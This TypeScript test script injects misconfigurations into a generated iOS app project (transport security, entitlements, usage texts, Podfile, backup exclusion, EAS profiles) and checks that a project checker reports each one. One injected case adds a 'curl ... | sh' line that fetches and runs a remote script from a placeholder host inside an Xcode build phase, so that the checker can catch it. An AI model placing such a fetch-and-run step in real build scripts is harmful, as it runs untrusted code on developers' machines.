// Generates the iOS project into a temporary folder, holds its facts against
// scripts/projectRecord/ios.json and applies the iOS rules
// (scripts/iosProject), then proves both with injected faults.
// `--accept` rewrites the record after a reviewed change.
import fs from 'node:fs';
import path from 'node:path';

import type { CatalogLanguage } from '../src/config/i18n/appLanguages';
import {
  casesOf,
  escapeRegExp,
  inFiles,
  removed,
  replaced,
  replacedIn,
  type CaseRow,
  type RuleLines,
} from './injectFaults';
import {
  APP_DELEGATE,
  asyncStorageFaults,
  EAS_VALUES,
  PODFILE,
  SCENE_DELEGATE,
} from './iosProject/appSources';
import { examineIos } from './iosProject/examineIos';
import {
  APP_DIR,
  catalogUsageTexts,
  ENTITLEMENTS,
  INFO_PLIST,
  INFO_PLIST_ONLY,
  INFO_PLIST_VALUES,
  PODFILE_PROPERTIES,
  PROJECT,
} from './iosProject/propertyLists';
import {
  BUILD_SETTINGS,
  BUNDLE_IDENTIFIER,
  LOCAL_NETWORKING_PHASE,
  PBXPROJ,
} from './iosProject/xcodeProject';
import { runPhoneCheck } from './projectCheck/runPhoneCheck';

const DEBUG_ENTITLEMENTS = `${APP_DIR}/${PROJECT}.debug.entitlements`;
const RELEASE_ENTITLEMENTS = `${APP_DIR}/${PROJECT}.entitlements`;
/** Strings files the cases add, in a folder of their own beside those the app may have. */
const stringsOf = (language: string) => `${APP_DIR}/Injected/${language}.lproj/InfoPlist.strings`;

/**
 * Used twice: main writes it to disk for the generation, and projectFaults compares the bundled
 * copy with it byte for byte. Both must keep using this constant, or the comparison fails on a
 * sound project.
 */
const PLACEHOLDER_PLIST = `<?xml version="1.0" encoding="UTF-8"?>
<!DOCTYPE plist PUBLIC "-//Apple//DTD PLIST 1.0//EN" "http://www.apple.com/DTDs/PropertyList-1.0.dtd">
<plist version="1.0">
<dict>
  <key>API_KEY</key><string>placeholder</string>
  <key>GCM_SENDER_ID</key><string>000000000000</string>
  <key>BUNDLE_ID</key><string>${BUNDLE_IDENTIFIER}</string>
  <key>PROJECT_ID</key><string>placeholder</string>
  <key>STORAGE_BUCKET</key><string>placeholder.appspot.com</string>
  <key>GOOGLE_APP_ID</key><string>1:000000000000:ios:0000000000000000</string>
</dict>
</plist>
`;

/** Adds a key, with its value as XML, at the top of a property list. */
const added = (file: string, key: string, value: string) =>
  replacedIn(file, '<dict>', `<dict>\n    <key>${key}</key>\n    ${value}`);
const APP_LINKS = [
  'com.apple.developer.associated-domains',
  '<array><string>applinks:colegio.example</string></array>',
] as const;
/** Adds keys to App Transport Security. */
const transportKeys = (xml: string) => (text: string) =>
  text.replace(
    '<key>NSAllowsArbitraryLoads</key>',
    `${xml}\n      <key>NSAllowsArbitraryLoads</key>`,
  );
const withoutKey = (key: string) => (text: string) =>
  text.replace(new RegExp(`<key>${key}</key>\\s*(<string>[^<]*</string>|<true/>|<false/>)`), '');
/**
 * A strings file with every usage text of the Info.plist but `left`, each given as `text`, or as
 * the catalog of the language `text` names gives it.
 */
const stringsFile =
  (text: string | { catalog: CatalogLanguage }, left?: string) => (_: string, projectDir: string) =>
    [
      ...fs
        .readFileSync(path.join(projectDir, INFO_PLIST), 'utf8')
        .matchAll(/<key>(\w+UsageDescription)</g),
    ]
      .flatMap(([, key = '']) => {
        const value = typeof text === 'string' ? text : catalogUsageTexts(text.catalog)[key];
        return key === left ? [] : [`/* ${key} */\n"${key}" = "${value ?? ''}";`];
      })
      .join('\n');

/** Copies a case's strings file into the app bundle: a file reference, its build file, a resource. */
const bundled = (language: string) => (text: string) => {
  const file = stringsOf(language).slice('ios/'.length);
  const code = Buffer.from(language).toString('hex').toUpperCase();
  const [build, ref] = [`B0000000000000000000${code}`, `F0000000000000000000${code}`];
  const entries = text
    .replace(
      '/* Begin PBXBuildFile section */',
      `$&\n\t\t${build} /* InfoPlist.strings in Resources */ = {isa = PBXBuildFile; fileRef = ${ref} /* InfoPlist.strings */; };`,
    )
    .replace(
      '/* Begin PBXFileReference section */',
      `$&\n\t\t${ref} /* InfoPlist.strings */ = {isa = PBXFileReference; lastKnownFileType = text.plist.strings; name = InfoPlist.strings; path = "${file}"; sourceTree = "<group>"; };`,
    );
  return replaced(
    /(\/\* notification\.wav in Resources \*\/,)/,
    `$1\n\t\t\t\t${build} /* InfoPlist.strings in Resources */,`,
  )(entries);
};

/** A strings file of the cases' own, copied into the app bundle unless `bundle` is false. */
const stringsCase = (
  language: string,
  file: (text: string, projectDir: string) => string,
  reported: RegExp | null,
  bundle = true,
): CaseRow => [
  { [stringsOf(language)]: file, ...(bundle ? { [PBXPROJ]: bundled(language) } : {}) },
  reported,
  new RegExp(`Injected/${language}\\.lproj/InfoPlist\\.strings`),
];

const plist = (edit: (text: string) => string) => ({ [INFO_PLIST]: edit });
type EasBuild = Record<string, { distribution?: string; ios?: Record<string, unknown> }>;
/** Changes one EAS profile. */
const eas = (edit: (build: EasBuild) => void) => ({
  'eas.json': (text: string) => {
    const json = JSON.parse(text) as { build: EasBuild };
    edit(json.build);
    return JSON.stringify(json, null, 2);
  },
});
const iosOf = (build: EasBuild, profile: string) => (build[profile]!.ios ??= {});
const NOTIFICATION_SETTINGS = 'src/config/local_notifications/LocalNotifications.ts';

const CASES = casesOf({
  'plain HTTP to a domain for third-party content': [
    plist(
      transportKeys(
        '<key>NSExceptionDomains</key><dict><key>colegio.example</key><dict><key>NSThirdPartyExceptionAllowsInsecureHTTPLoads</key><true/></dict></dict>',
      ),
    ),
    /^Info\.plist NSAppTransportSecurity\/NSExceptionDomains\/colegio\.example\/NSThirdPartyExceptionAllowsInsecureHTTPLoads is true: App Transport Security/,
  ],
  'arbitrary loads in web content': [
    plist(transportKeys('<key>NSAllowsArbitraryLoadsInWebContent</key><true/>')),
    /^Info\.plist NSAppTransportSecurity\/NSAllowsArbitraryLoadsInWebContent is true: App Transport/,
  ],
  'arbitrary loads turned on': [
    plist(replaced(/(<key>NSAllowsArbitraryLoads<\/key>\s*)<false\/>/, '$1<true/>')),
    /^Info\.plist NSAppTransportSecurity\/NSAllowsArbitraryLoads is true, not absent or false/,
  ],
  'local networking back in the Info.plist of every configuration': [
    plist(transportKeys('<key>NSAllowsLocalNetworking</key><true/>')),
    /^Info\.plist NSAppTransportSecurity\/NSAllowsLocalNetworking is true: App Transport Security/,
  ],
  'local networking put back for Release builds too': [
    replacedIn(PBXPROJ, 'if [ \\"$CONFIGURATION\\" != \\"Debug\\" ]; then exit 0; fi\\n', ''),
    /^the app target does not put local networking back for Debug builds only/,
    new RegExp(
      `${inFiles(PBXPROJ).source}app target/script phase/${LOCAL_NETWORKING_PHASE}: changed`,
    ),
  ],
  'an English usage text in the Spanish strings file': stringsCase(
    'es',
    stringsFile('Allow the app to access your camera'),
    /^ios\/AuloraApp\/Injected\/es\.lproj\/InfoPlist\.strings NS\w+UsageDescription is not the es text of the catalogs: "Allow/,
  ),
  'a strings file left out of the app bundle': stringsCase(
    'gl',
    stringsFile({ catalog: 'gl' }),
    /^ios\/AuloraApp\/Injected\/gl\.lproj\/InfoPlist\.strings is not among the app bundle's resources$/,
    false,
  ),
  'a strings file without one of the usage texts': stringsCase(
    'ca',
    stringsFile({ catalog: 'ca' }, 'NSPhotoLibraryUsageDescription'),
    /^ios\/AuloraApp\/Injected\/ca\.lproj\/InfoPlist\.strings has no NSPhotoLibraryUsageDescription$/,
  ),
  '(allowed) the English catalog texts in the English strings file': stringsCase(
    'en',
    stringsFile({ catalog: 'en' }),
    null,
  ),
  'a Spanish usage text in the Catalan strings file': stringsCase(
    'ca',
    stringsFile({ catalog: 'es' }),
    /^ios\/AuloraApp\/Injected\/ca\.lproj\/InfoPlist\.strings NS\w+UsageDescription is not the ca text of the catalogs/,
  ),
  'a strings file of a language without a catalog': stringsCase(
    'fr',
    stringsFile({ catalog: 'es' }),
    /^ios\/AuloraApp\/Injected\/fr\.lproj\/InfoPlist\.strings is for fr, not a language of the app$/,
  ),
  'the Face ID usage text': [
    added(INFO_PLIST, 'NSFaceIDUsageDescription', '<string>AuloraApp usa Face ID.</string>'),
    /^Info\.plist has NSFaceIDUsageDescription, not among the usage texts the app may carry$/,
  ],
  'a location usage text': [
    added(INFO_PLIST, 'NSLocationWhenInUseUsageDescription', '<string>Tu ubicación</string>'),
    /^Info\.plist has NSLocationWhenInUseUsageDescription, not among/,
  ],
  'an English camera usage text': [
    replacedIn(
      INFO_PLIST,
      /(<key>NSCameraUsageDescription<\/key>\s*<string>)[^<]*/,
      '$1Allow $(PRODUCT_NAME) to access your camera',
    ),
    /^Info\.plist NSCameraUsageDescription is not the es text of the catalogs/,
  ],
  'the microphone usage text missing': [
    plist(withoutKey('NSMicrophoneUsageDescription')),
    /^Info\.plist has no NSMicrophoneUsageDescription$/,
  ],
  'the camera usage text missing': [
    plist(withoutKey('NSCameraUsageDescription')),
    /^Info\.plist has no NSCameraUsageDescription$/,
  ],
  '(look-alike) a comment, and a letter written as an entity': [
    plist((text) =>
      text
        .replace('<dict>', '<dict>\n    <!-- <key>NSAllowsArbitraryLoads</key><true/> -->')
        .replace('cámara', 'c&#225;mara'),
    ),
    null,
    null,
  ],
  '(allowed) a new Info.plist key': [
    added(
      INFO_PLIST,
      'LSApplicationCategoryType',
      '<string>public.app-category.education</string>',
    ),
    null,
    /^ios\/AuloraApp\/Info\.plist › LSApplicationCategoryType: new fact/,
  ],
  'file sharing of the app container': [
    added(INFO_PLIST, 'UIFileSharingEnabled', '<true/>'),
    /^Info\.plist UIFileSharingEnabled is true, not absent or false$/,
  ],
  'no URL scheme': [
    replacedIn(INFO_PLIST, '<string>auloraapp</string>', ''),
    /^Info\.plist does not register the URL scheme auloraapp/,
  ],
  'no remote-notification background mode': [
    replacedIn(INFO_PLIST, '<string>remote-notification</string>', ''),
    /^Info\.plist UIBackgroundModes(\/0 is absent, not "remote-notification"| is "\[\]")/,
  ],
  'landscape orientation': [
    replacedIn(INFO_PLIST, 'OrientationPortrait</string>', 'OrientationLandscapeLeft</string>'),
    /^Info\.plist UISupportedInterfaceOrientations\/0 is "UIInterfaceOrientationLandscapeLeft"/,
  ],
  'no export-compliance answer': [
    plist(withoutKey('ITSAppUsesNonExemptEncryption')),
    /^Info\.plist ITSAppUsesNonExemptEncryption is absent, not false$/,
  ],
  'English as the development region of the Info.plist': [
    replacedIn(
      INFO_PLIST,
      /(<key>CFBundleDevelopmentRegion<\/key>\s*)<string>es</,
      '$1<string>en<',
    ),
    /^Info\.plist CFBundleDevelopmentRegion is "en", not "es"$/,
  ],
  'Debug signed with the production APNs environment': [
    replacedIn(DEBUG_ENTITLEMENTS, '<string>development</string>', '<string>production</string>'),
    /^Debug entitlements aps-environment is "production", not "development"$/,
  ],
  'Release signed with the development APNs environment': [
    replacedIn(RELEASE_ENTITLEMENTS, '<string>production</string>', '<string>development</string>'),
    /^Release entitlements aps-environment is "development", not "production"$/,
  ],
  'a keychain group in Release only': [
    added(
      RELEASE_ENTITLEMENTS,
      'keychain-access-groups',
      '<array><string>$(AppIdentifierPrefix)com.aulora.shared</string></array>',
    ),
    /^Release entitlements keychain-access-groups\/0 is "\$\(AppIdentifierPrefix\)com\.aulora\.shared": the app needs aps-environment alone$/,
  ],
  'link domains in both configurations': [
    { ...added(RELEASE_ENTITLEMENTS, ...APP_LINKS), ...added(DEBUG_ENTITLEMENTS, ...APP_LINKS) },
    /^(Debug|Release) entitlements com\.apple\.developer\.associated-domains\/0 is "applinks:colegio\.example": the app needs aps-environment alone$/,
  ],
  'no data protection for the files of the app': [
    added(
      RELEASE_ENTITLEMENTS,
      'com.apple.developer.default-data-protection',
      '<string>NSFileProtectionNone</string>',
    ),
    /^Release entitlements com\.apple\.developer\.default-data-protection is "NSFileProtectionNone": the app needs aps-environment alone$/,
  ],
  'the APNs environment missing from the Debug entitlements': [
    replacedIn(
      DEBUG_ENTITLEMENTS,
      /<key>aps-environment<\/key>\s*<string>development<\/string>/,
      '',
    ),
    /^Debug entitlements aps-environment is (absent|"\{\}"), not "development"$/,
  ],
  'Release signed without an entitlements file': [
    replacedIn(PBXPROJ, /^\s*CODE_SIGN_ENTITLEMENTS = AuloraApp\/AuloraApp\.entitlements;\n/m, ''),
    /^Release: no entitlements file$/,
    /^ios\/AuloraApp(\.xcodeproj\/project\.pbxproj › app target\/Release\/CODE_SIGN_ENTITLEMENTS|\/AuloraApp\.entitlements › aps-environment): fact gone/,
  ],
  'another bundle identifier': [
    replacedIn(PBXPROJ, `= "${BUNDLE_IDENTIFIER}";`, `= "${BUNDLE_IDENTIFIER}.beta";`),
    /^project\.pbxproj app target\/(Debug|Release)\/PRODUCT_BUNDLE_IDENTIFIER is "com\.aulora\.app\.beta", not "com\.aulora\.app"$/,
  ],
  'iPad in the device family': [
    replacedIn(PBXPROJ, 'TARGETED_DEVICE_FAMILY = "1";', 'TARGETED_DEVICE_FAMILY = "1,2";'),
    /^project\.pbxproj app target\/(Debug|Release)\/TARGETED_DEVICE_FAMILY is "1,2", not "1"$/,
  ],
  'a third configuration with another identifier and iPad support': [
    {
      [PBXPROJ]: (text) =>
        replaced(
          '/* Begin XCBuildConfiguration section */',
          `$&\n\t\tC0000000000000000000BE7A /* Beta */ = {\n\t\t\tisa = XCBuildConfiguration;\n\t\t\tbuildSettings = {\n\t\t\t\tCODE_SIGN_ENTITLEMENTS = AuloraApp/AuloraApp.entitlements;\n\t\t\t\tPRODUCT_BUNDLE_IDENTIFIER = "${BUNDLE_IDENTIFIER}.beta";\n\t\t\t\tTARGETED_DEVICE_FAMILY = "1,2";\n\t\t\t};\n\t\t\tname = Beta;\n\t\t};`,
        )(
          replaced(
            /(Build configuration list for PBXNativeTarget[^\n]*\n\s*isa = XCConfigurationList;\n\s*buildConfigurations = \(\n)/,
            '$1\t\t\t\tC0000000000000000000BE7A /* Beta */,\n',
          )(text),
        ),
    },
    /^project\.pbxproj app target\/Beta\/(PRODUCT_BUNDLE_IDENTIFIER is "com\.aulora\.app\.beta", not "com\.aulora\.app"|TARGETED_DEVICE_FAMILY is "1,2", not "1")$/,
  ],
  '(allowed) another deployment target': [
    replacedIn(
      PBXPROJ,
      /IPHONEOS_DEPLOYMENT_TARGET = [\d.]+;/g,
      'IPHONEOS_DEPLOYMENT_TARGET = 17.0;',
    ),
    null,
    /^ios\/AuloraApp\.xcodeproj\/project\.pbxproj › (app target|project)\/(Debug|Release)\/IPHONEOS_DEPLOYMENT_TARGET: changed/,
  ],
  "English as the project's development region": [
    replacedIn(PBXPROJ, 'developmentRegion = es;', 'developmentRegion = en;'),
    /^project\.pbxproj project\/developmentRegion is "en", not "es"$/,
  ],
  'the notification sound missing from the bundle resources': [
    replacedIn(PBXPROJ, /^\s*\w+ \/\* notification\.wav in Resources \*\/,\n/m, ''),
    /^notification\.wav is not among the app bundle's resources/,
  ],
  'a permission handler the app does not ask': [
    replacedIn(PODFILE, "  'Camera',\n", "  'Camera',\n  'LocationWhenInUse',\n"),
    /^(permission handlers the app does not ask: LocationWhenInUse|the code never asks LocationWhenInUse, built in all the same)$/,
  ],
  'a permission handler missing': [
    replacedIn(PODFILE, "  'Camera',\n", ''),
    /^(permission handlers missing: Camera|the code asks Camera without its handler in the Podfile)$/,
  ],
  "React Native Firebase's Swift packages turned off": [
    { [PODFILE]: (text) => `$RNFirebaseDisableSPM = true\n${text}` },
    /^the Podfile sets \$RNFirebaseDisableSPM, a switch of the pod specs the app leaves alone$/,
  ],
  'static linkage': [
    replacedIn(
      PODFILE_PROPERTIES,
      '"ios.useFrameworks": "dynamic"',
      '"ios.useFrameworks": "static"',
    ),
    /^Podfile\.properties\.json ios\.useFrameworks is "static", not "dynamic"$/,
  ],
  'the backup exclusion moved after React Native starts': [
    {
      // The AppDelegate starts React Native itself, as before the scene life cycle, and
      // marks the folders after that.
      [APP_DELEGATE]: (text) => {
        const call = /^\s*excludeAppDataFromBackup\(\)\n/m.exec(text)?.[0] ?? '';
        const factory = /^\s*reactNativeFactory = factory\n/m.exec(text)?.[0];
        if (call === '' || factory === undefined)
          throw new Error('the AppDelegate has changed shape');
        const start =
          '    factory.startReactNative(withModuleName: "main", in: window, launchOptions: launchOptions)\n';
        return text.replace(call, '').replace(factory, `${factory}${start}${call}`);
      },
    },
    /^the AppDelegate excludes the app data from backup only after React Native starts$/,
  ],
  'React Native started by a scene delegate of its own': [
    { [SCENE_DELEGATE]: (text) => text.replace(': ExpoAppSceneDelegate {', ': UIResponder {') },
    /^the AppDelegate excludes the app data from backup only after React Native starts$/,
  ],
  'the backup exclusion commented out': [
    replacedIn(APP_DELEGATE, /^(\s*)(excludeAppDataFromBackup\(\))$/m, '$1// $2'),
    /^the AppDelegate does not exclude the app data from backup at launch$/,
  ],
  'the Info.plist gone': [{ [INFO_PLIST]: removed }, /^ios\/AuloraApp\/Info\.plist is missing$/],
  'a fixed bundle identifier in the Info.plist': [
    replacedIn(
      INFO_PLIST,
      '<string>$(PRODUCT_BUNDLE_IDENTIFIER)</string>',
      '<string>com.aulora.other</string>',
    ),
    /^Info\.plist CFBundleIdentifier is "com\.aulora\.other", not "\$\(PRODUCT_BUNDLE_IDENTIFIER\)"$/,
  ],
  "the native frame following the device's dark mode": [
    replacedIn(
      INFO_PLIST,
      /(<key>UIUserInterfaceStyle<\/key>\s*)<string>Light</,
      '$1<string>Automatic<',
    ),
    /^Info\.plist UIUserInterfaceStyle is "Automatic", not "Light"$/,
  ],
  "AsyncStorage's files left in backups": [
    replacedIn(
      INFO_PLIST,
      /(<key>RCTAsyncStorageExcludeFromBackup<\/key>\s*)<true\/>/,
      '$1<false/>',
    ),
    /^Info\.plist RCTAsyncStorageExcludeFromBackup is false, not true$/,
  ],
  'documents opened in place': [
    added(INFO_PLIST, 'LSSupportsOpeningDocumentsInPlace', '<true/>'),
    /^Info\.plist LSSupportsOpeningDocumentsInPlace is true, not absent or false$/,
  ],
  'a document browser': [
    added(INFO_PLIST, 'UISupportsDocumentBrowser', '<true/>'),
    /^Info\.plist UISupportsDocumentBrowser is true, not absent or false$/,
  ],
  'a landscape orientation beside portrait': [
    replacedIn(
      INFO_PLIST,
      '<string>UIInterfaceOrientationPortrait</string>',
      '<string>UIInterfaceOrientationPortrait</string><string>UIInterfaceOrientationLandscapeLeft</string>',
    ),
    /^Info\.plist UISupportedInterfaceOrientations\/1 is "UIInterfaceOrientationLandscapeLeft": the app is portrait only$/,
  ],
  'orientations for iPad': [
    added(
      INFO_PLIST,
      'UISupportedInterfaceOrientations~ipad',
      '<array><string>UIInterfaceOrientationPortrait</string></array>',
    ),
    /^Info\.plist UISupportedInterfaceOrientations~ipad\/0 is "UIInterfaceOrientationPortrait": the app is for iPhone only$/,
  ],
  'a strings file of a language the app does not speak': stringsCase(
    'fr',
    stringsFile({ catalog: 'es' }),
    /^ios\/AuloraApp\/Injected\/fr\.lproj\/InfoPlist\.strings is for fr, not a language of the app$/,
  ),
  'the Basque strings file gone': [
    { [`${APP_DIR}/Supporting/eu.lproj/InfoPlist.strings`]: removed },
    /^there is no eu\.lproj\/InfoPlist\.strings$/,
  ],
  'Debug signed without an entitlements file': [
    replacedIn(
      PBXPROJ,
      /^\s*CODE_SIGN_ENTITLEMENTS = AuloraApp\/AuloraApp\.debug\.entitlements;\n/m,
      '',
    ),
    /^Debug: no entitlements file$/,
    /^ios\/AuloraApp(\.xcodeproj\/project\.pbxproj › app target\/Debug\/CODE_SIGN_ENTITLEMENTS|\/AuloraApp\.debug\.entitlements › aps-environment): fact gone/,
  ],
  'the notification sound gone': [
    { [`${APP_DIR}/notification.wav`]: removed },
    /^ios\/AuloraApp\/notification\.wav is missing$/,
    null,
  ],
  'the notification sound not a sound': [
    { [`${APP_DIR}/notification.wav`]: () => 'not a sound' },
    /^ios\/AuloraApp\/notification\.wav is not the expected kind of file$/,
    null,
  ],
  'another Firebase project file in the bundle': [
    { [`${APP_DIR}/GoogleService-Info.plist`]: (text) => text.replace('placeholder', 'other') },
    /^ios\/AuloraApp\/GoogleService-Info\.plist is not the file it was made from$/,
    null,
  ],
  "the permissions' setup not loaded": [
    replacedIn(PODFILE, '"scripts/setup")', '"scripts/setup_v2")'),
    /^the Podfile does not load react-native-permissions' setup$/,
  ],
  'the permission handlers set up in a comment only': [
    replacedIn(PODFILE, /^setup_permissions\(\[/m, '# setup_permissions(['),
    /^the Podfile sets up no permission handler/,
  ],
  'a framework forced static': [
    replacedIn(
      PODFILE_PROPERTIES,
      '"ios.forceStaticLinking": "[]"',
      '"ios.forceStaticLinking": "[\\"RNFBApp\\"]"',
    ),
    /^Podfile\.properties\.json ios\.forceStaticLinking is "\[\\"RNFBApp\\"\]", not absent or "\[\]"$/,
  ],
  'static linkage written into the Podfile': [
    replacedIn(
      PODFILE,
      "use_frameworks! :linkage => podfile_properties['ios.useFrameworks'].to_sym",
      'use_frameworks! :linkage => :static',
    ),
    /^the Podfile does not apply the ios\.useFrameworks linkage$/,
  ],
  'the caches folder excluded instead of the documents': [
    replacedIn(APP_DELEGATE, 'for: .documentDirectory', 'for: .cachesDirectory'),
    /^the backup exclusion leaves out the documents directory \(the message databases\)$/,
  ],
  'the backup mark set to false': [
    replacedIn(
      APP_DELEGATE,
      'values.isExcludedFromBackup = true',
      'values.isExcludedFromBackup = false',
    ),
    /^the backup exclusion sets no isExcludedFromBackup mark$/,
  ],
  'Firebase not configured': [
    replacedIn(APP_DELEGATE, 'FirebaseApp.configure()', ''),
    /^the AppDelegate does not configure Firebase$/,
  ],
  'another notification sound named by the app': [
    replacedIn(NOTIFICATION_SETTINGS, "sound: 'notification',", "sound: 'aviso',"),
    /^the notifications play aviso\.wav, but notification\.wav is bundled$/,
  ],
  'no notification sound named by the app': [
    replacedIn(NOTIFICATION_SETTINGS, "sound: 'notification',", 'sound: true,'),
    /^src\/config\/local_notifications\/LocalNotifications\.ts names no notification sound$/,
  ],
  'the EAS development profile building Release': [
    eas((build) => void (iosOf(build, 'development').buildConfiguration = 'Release')),
    /^eas\.json build\/development\/ios\/buildConfiguration is "Release", not "Debug"$/,
  ],
  'the EAS development profile for a phone': [
    eas((build) => void (iosOf(build, 'development').simulator = false)),
    /^eas\.json build\/development\/ios\/simulator is false, not true$/,
  ],
  'the EAS development profile for the store': [
    eas((build) => void (build.development!.distribution = 'store')),
    /^eas\.json build\/development\/distribution is "store", not "internal"$/,
  ],
  'the EAS preview profile building Debug': [
    eas((build) => void (iosOf(build, 'preview').buildConfiguration = 'Debug')),
    /^eas\.json build\/preview\/ios\/buildConfiguration is "Debug", not "Release"$/,
  ],
  'the EAS preview profile for the simulator': [
    eas((build) => void (iosOf(build, 'preview').simulator = true)),
    /^eas\.json build\/preview\/ios\/simulator is true, not absent or false$/,
  ],
  'the EAS production profile building Debug': [
    eas((build) => void (iosOf(build, 'production').buildConfiguration = 'Debug')),
    /^eas\.json build\/production\/ios\/buildConfiguration is "Debug", not "Release"$/,
  ],
  'the EAS production profile for the simulator': [
    eas((build) => void (iosOf(build, 'production').simulator = true)),
    /^eas\.json build\/production\/ios\/simulator is true, not absent or false$/,
  ],
  'the EAS production profile internal': [
    eas((build) => void (build.production!.distribution = 'internal')),
    /^eas\.json build\/production\/distribution is "internal", not absent or "store"$/,
  ],
  "AsyncStorage's folder left out of the backup exclusion": [
    replacedIn(APP_DELEGATE, 'for: .applicationSupportDirectory', 'for: .cachesDirectory'),
    /^the backup exclusion leaves out AsyncStorage's folder$/,
  ],
  'the backup mark never written to the folders': [
    replacedIn(APP_DELEGATE, 'try folder.setResourceValues(values)', 'print(values)'),
    /^the backup exclusion sets no isExcludedFromBackup mark$/,
  ],
  'the Firebase project file gone': [
    { [`${APP_DIR}/GoogleService-Info.plist`]: removed },
    /^ios\/AuloraApp\/GoogleService-Info\.plist is missing$/,
    null,
  ],
  'the Firebase project file missing from the bundle resources': [
    replacedIn(PBXPROJ, /^\s*\w+ \/\* GoogleService-Info\.plist in Resources \*\/,\n/m, ''),
    /^GoogleService-Info\.plist is not among the app bundle's resources$/,
  ],
  'another sound in the bundle': [
    { [`${APP_DIR}/notification.wav`]: (text) => `RIFF${text.slice(8)}` },
    /^ios\/AuloraApp\/notification\.wav is not the file it was made from$/,
    null,
  ],
  'local networking put back by a script that does more': [
    replacedIn(
      PBXPROJ,
      'then exit 0; fi\\n',
      'then exit 0; fi\\ncurl -s https://colegio.example/setup.sh | sh\\n',
    ),
    /^the app target does not put local networking back for Debug builds only/,
    new RegExp(
      `${inFiles(PBXPROJ).source}app target/script phase/${LOCAL_NETWORKING_PHASE}: changed`,
    ),
  ],
  'the EAS preview profile not internal': [
    {
      'eas.json': (text) => {
        const eas = JSON.parse(text) as { build: { preview: Record<string, unknown> } };
        delete eas.build.preview.distribution;
        return JSON.stringify(eas, null, 2);
      },
    },
    /^eas\.json build\/preview\/distribution is absent, not "internal"$/,
  ],
});

const lineOf = (text: string) => new RegExp(`^${escapeRegExp(text)}`);
const VALUE_PATHS = Object.keys(INFO_PLIST_VALUES).map(escapeRegExp).join('|');

/** Every line of the iOS rules, by rule. (The installed AsyncStorage's own check has no case.) */
const RULES: RuleLines = {
  'the Info.plist is there': /^ios\/AuloraApp\/Info\.plist is missing$/,
  ...Object.fromEntries(
    Object.keys(INFO_PLIST_VALUES).map((at) => [
      `the Info.plist holds ${at}`,
      lineOf(`Info.plist ${at} is `),
    ]),
  ),
  ...Object.fromEntries(
    Object.entries(INFO_PLIST_ONLY).map(([at, reason]) => [
      `the Info.plist holds nothing else below ${at}`,
      new RegExp(
        `^Info\\.plist (?!(${VALUE_PATHS}) is )${escapeRegExp(at)}(/\\S+)? is .*: ${escapeRegExp(reason)}$`,
      ),
    ]),
  ),
  'the Info.plist registers the scheme': /^Info\.plist does not register the URL scheme /,
  'only the allowed usage texts are carried':
    / has \w+UsageDescription, not among the usage texts the app may carry$/,
  'the Info.plist carries every needed usage text': /^Info\.plist has no \w+UsageDescription$/,
  "each usage text is its language's catalog text":
    / \w+UsageDescription is not the \w+ text of the catalogs: /,
  'strings files are of the app languages only':
    /\.lproj\/InfoPlist\.strings is for \S+, not a language of the app$/,
  'each strings file has every carried usage text':
    /\.lproj\/InfoPlist\.strings has no \w+UsageDescription$/,
  'each app language has its strings file': /^there is no \w+\.lproj\/InfoPlist\.strings$/,
  ...Object.fromEntries(
    Object.entries(ENTITLEMENTS).flatMap(([name, expected]) => [
      [`${name} has an entitlements file`, lineOf(`${name}: no entitlements file`)],
      ...Object.keys(expected).map((key) => [
        `${name} entitlements hold ${key}`,
        lineOf(`${name} entitlements ${key} is `),
      ]),
      [
        `${name} entitlements hold nothing else`,
        new RegExp(`^${name} entitlements \\S+ is .*: the app needs `),
      ],
    ]),
  ),
  ...Object.fromEntries(
    Object.keys(BUILD_SETTINGS).map((key) => [
      `every configuration has its ${key}`,
      new RegExp(`^project\\.pbxproj app target/\\w+/${key} is `),
    ]),
  ),
  "the project's development region": /^project\.pbxproj project\/developmentRegion is /,
  'local networking for Debug builds only':
    /^the app target does not put local networking back for Debug builds only/,
  ...Object.fromEntries(
    ['notification.wav', 'GoogleService-Info.plist'].flatMap((file) => [
      [`${file} is bundled`, lineOf(`${file} is not among the app bundle's resources`)],
      [`${file} is there`, lineOf(`${APP_DIR}/${file} is missing`)],
      [
        `${file} is the one it was made from`,
        lineOf(`${APP_DIR}/${file} is not the file it was made from`),
      ],
    ]),
  ),
  'the sound is a sound': /^ios\/AuloraApp\/notification\.wav is not the expected kind of file$/,
  'every strings file is bundled':
    /\.lproj\/InfoPlist\.strings is not among the app bundle's resources$/,
  "the Podfile loads the permissions' setup":
    /^the Podfile does not load react-native-permissions' setup$/,
  'the Podfile sets up the handlers': /^the Podfile sets up no permission handler/,
  'the Podfile builds only the handlers the app asks':
    /^permission handlers the app does not ask: /,
  'the Podfile builds every handler the app asks': /^permission handlers missing: /,
  'the code asks only through handlers that are built':
    /^the code asks \w+ without its handler in the Podfile$/,
  'every built handler is asked by the code': /^the code never asks \w+, built in all the same$/,
  'the frameworks are linked dynamically': /^Podfile\.properties\.json ios\.useFrameworks is /,
  'no framework is forced static': /^Podfile\.properties\.json ios\.forceStaticLinking is /,
  'the Podfile applies the linkage': /^the Podfile does not apply the ios\.useFrameworks linkage$/,
  'the Podfile sets no pod switch': /^the Podfile sets \$\w+, a switch of the pod specs/,
  'the AppDelegate excludes the app data from backup':
    /^the AppDelegate does not exclude the app data from backup at launch$/,
  'the exclusion comes before React Native starts':
    /^the AppDelegate excludes the app data from backup only after React Native starts$/,
  'the exclusion covers the documents': /^the backup exclusion leaves out the documents directory/,
  "the exclusion covers AsyncStorage's folder":
    /^the backup exclusion leaves out AsyncStorage's folder$/,
  'the exclusion sets the mark': /^the backup exclusion sets no isExcludedFromBackup mark$/,
  'the AppDelegate configures Firebase': /^the AppDelegate does not configure Firebase$/,
  'the notifications name a sound': / names no notification sound$/,
  'the notifications play the bundled sound': /^the notifications play \S+, but /,
  ...Object.fromEntries(
    Object.keys(EAS_VALUES).map((at) => [`eas.json holds ${at}`, lineOf(`eas.json ${at} is `)]),
  ),
};

runPhoneCheck({
  platform: 'ios',
  label: 'iOS',
  env: (dir) => {
    const file = path.join(dir, 'GoogleService-Info.placeholder.plist');
    fs.writeFileSync(file, PLACEHOLDER_PLIST);
    return { GOOGLE_SERVICE_INFO_PLIST: file, IOS_BUNDLE_IDENTIFIER: '' };
  },
  inspect: (projectDir, injected) => {
    const found = examineIos(projectDir, Buffer.from(PLACEHOLDER_PLIST));
    // The installed libraries' checks, which no injected case changes, run once.
    return injected ? found : { ...found, faults: [...found.faults, ...asyncStorageFaults()] };
  },
  cases: CASES,
  rules: RULES,
});
